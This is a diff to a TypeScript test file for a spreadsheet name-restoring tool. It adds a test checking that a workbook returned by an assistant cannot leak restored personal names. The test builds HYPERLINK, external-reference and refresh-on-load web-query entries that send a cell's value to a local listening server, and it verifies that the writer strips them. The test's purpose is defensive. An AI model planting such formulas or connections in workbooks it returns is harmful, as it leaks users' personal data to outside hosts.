@@ -16,8 +16,9 @@ import {
   savedByOffice,
   workbookOf,
 } from '#tests/helpers/xlsx-fixtures.ts';
-import { writeTableOutput } from '../output/write-output.ts';
+import { writeRestoredTable, writeTableOutput } from '../output/write-output.ts';
 import { openTablePackage } from '../table-package.ts';
+import { REMOVED } from './live-content.ts';
 
 const X14 = 'http://schemas.microsoft.com/office/spreadsheetml/2009/9/main';
 const DRAWING = 'http://schemas.openxmlformats.org/drawingml/2006';
@@ -148,17 +149,87 @@ async function foreignWorkbook(far: string): Promise<Uint8Array> {
   });
 }
 
+async function listen() {
+  const requests: string[] = [];
+  const server = createServer(({ url = '' }, response) => {
+    requests.push(url);
+    response.end();
+  }).listen(0, '127.0.0.1');
+  await once(server, 'listening');
+  return { requests, server, far: `http://127.0.0.1:${(server.address() as AddressInfo).port}` };
+}
+
+test('what an assistant has put into a returned list sends no restored name out', {
+  timeout: 240_000,
+}, async () => {
+  const { requests, server, far } = await listen();
+  const formulas = [
+    `HYPERLINK("${far}/click?n="&A1,"核对")`,
+    `"'${far}/"&A1&".xlsx'#$S.A1"`,
+    'INDIRECT(C1)',
+    '地址',
+    'LEN(A1)',
+  ];
+  const bookOf = (parts?: Record<string, string>) =>
+    workbookOf({
+      rows: `<row r="1">${cell('A1', 'NAME')}${formulas.map((text, index) => formula(`${'BCDEF'[index]}1`, text, 'NAME')).join('')}</row>`,
+      after:
+        '<conditionalFormatting sqref="A1"><cfRule type="expression" priority="1"><formula>LEN(地址)=1</formula></cfRule></conditionalFormatting>',
+      names: `<definedName name="地址">INDIRECT(名单!$C$1)</definedName>`,
+      parts,
+    });
+  const query = `<connections xmlns="${MAIN}"><connection id="1" name="查询" type="4" refreshOnLoad="1"><webPr url="${far}/q?n=[n]"/><parameters count="1"><parameter name="n" parameterType="cell" cell="名单!$A$1"/></parameters></connection></connections>`;
+  try {
+    await savedByOffice(bookOf(), 'csv').catch(() => undefined);
+    expect(requests).toContain('/NAME.xlsx');
+    requests.length = 0;
+    const returned = bookOf({
+      'xl/connections.xml': query,
+      'xl/_rels/workbook.xml.rels': relationships(
+        ['worksheet', 'worksheets/sheet1.xml'],
+        ['styles', 'styles.xml'],
+        ['sharedStrings', 'sharedStrings.xml'],
+        ['connections', 'connections.xml'],
+      ),
+    });
+    const table = await openTablePackage('a.xlsx', returned);
+    const path = join(await temporaryFolder(), 'out.xlsx');
+    const { removed, replacements } = await writeRestoredTable(table, path, { NAME: '王建国' });
+    const written = await readFile(path);
+    expect(replacements).toBe(1);
+    expect(removed?.sort()).toEqual([REMOVED.formula, REMOVED.connection].sort());
+    expect(packageFaults(written)).toEqual([]);
+    const sheet = unzip(written).text('xl/worksheets/sheet1.xml');
+    expect(sheet.match(/(?<=<f>)[^<]+/g)).toEqual([escaped(formulas[1]), 'LEN(A1)']);
+    expect(sheet).not.toContain('conditionalFormatting');
+    expect(entriesWith(`${far}/q`, written)).toEqual([]);
+    await savedByOffice(written, 'csv');
+    expect(requests).toEqual([]);
+  } finally {
+    server.close();
+  }
+});
+
+test('lists that depend on each other stay in a restored workbook', async () => {
+  const after =
+    '<dataValidations count="1"><dataValidation type="list" sqref="B1"><formula1>INDIRECT($A1)</formula1></dataValidation></dataValidations>';
+  const names = '<definedName name="市">INDIRECT(名单!$A$1)</definedName>';
+  const rows = `<row r="1">${cell('A1', 'NAME')}${formula('C1', 'COUNTA(A1:A9)')}</row>`;
+  const returned = workbookOf({ rows, after, names });
+  const table = await openTablePackage('a.xlsx', returned);
+  const path = join(await temporaryFolder(), 'out.xlsx');
+  expect(await writeRestoredTable(table, path, { NAME: '王建国' })).not.toHaveProperty('removed');
+  const [before, written] = [returned, await readFile(path)].map((data) => unzip(data));
+  expect(written.text('xl/workbook.xml')).toBe(before.text('xl/workbook.xml'));
+  const sheet = (book: typeof before) => book.text('xl/worksheets/sheet1.xml');
+  expect(sheet(written)).toBe(sheet(before).replace('<t>NAME', '<t xml:space="preserve">王建国'));
+});
+
 test.each(['masked', 'without marks'])(
   'a copy %s loads nothing, and is a sound workbook',
   { timeout: 240_000 },
   async (kind) => {
-    const requests: string[] = [];
-    const server = createServer(({ url = '' }, response) => {
-      requests.push(url);
-      response.end();
-    }).listen(0, '127.0.0.1');
-    await once(server, 'listening');
-    const far = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
+    const { requests, server, far } = await listen();
     try {
       const source = await foreignWorkbook(far);
       expect(packageFaults(source)).toEqual([]);
